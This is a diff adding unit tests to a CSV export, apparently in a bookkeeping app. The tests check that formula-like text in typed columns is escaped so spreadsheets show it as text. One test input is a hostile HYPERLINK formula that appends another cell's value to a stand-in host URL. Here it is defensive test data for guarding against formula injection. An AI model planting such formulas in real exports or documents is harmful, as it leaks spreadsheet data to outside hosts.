@@ -126,6 +126,40 @@ describe('the CSV export', () => {
   });
 });
 
+describe('text a spreadsheet would run', () => {
+  const rowOf = (fields: Parameters<typeof makeTransaction>[0]) => {
+    const text = new TextDecoder().decode(
+      new Uint8Array(
+        csv({ transactions: [makeTransaction({ date: day, accountId: 'shop', ...fields })] }),
+      ),
+    );
+    return text.split('\r\n')[1] ?? '';
+  };
+
+  it.each([
+    ['a formula', '=1+2', "'=1+2"],
+    [
+      'a link carrying another cell',
+      '=HYPERLINK("http://x.test/?"&B3,"Open")',
+      `"'=HYPERLINK(""http://x.test/?""&B3,""Open"")"`,
+    ],
+    ['a phone number', '+964 750 123 4567', "'+964 750 123 4567"],
+    ['a minus', '-5 off', "'-5 off"],
+    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
+    ['a tab', '\tpaid', "'\tpaid"],
+    ['plain text', 'Flour = 2 bags', 'Flour = 2 bags'],
+  ])('keeps %s as text in every typed column', (_case, typed, field) => {
+    const typedIn = (text: string) =>
+      rowOf({ title: text, entityName: text, referenceNumber: text, notes: text });
+    // The same row as one typed with a plain word, each typed column holding the field.
+    expect(typedIn(typed)).toBe(typedIn('WORD').replaceAll('WORD', field));
+  });
+
+  it('leaves the amount a plain number', () => {
+    expect(rowOf({ title: 'Tea', amount: 1500 })).toContain(',1500.0,IQD,');
+  });
+});
+
 describe('csvNumber', () => {
   it.each([
     [1500, '1500.0'],
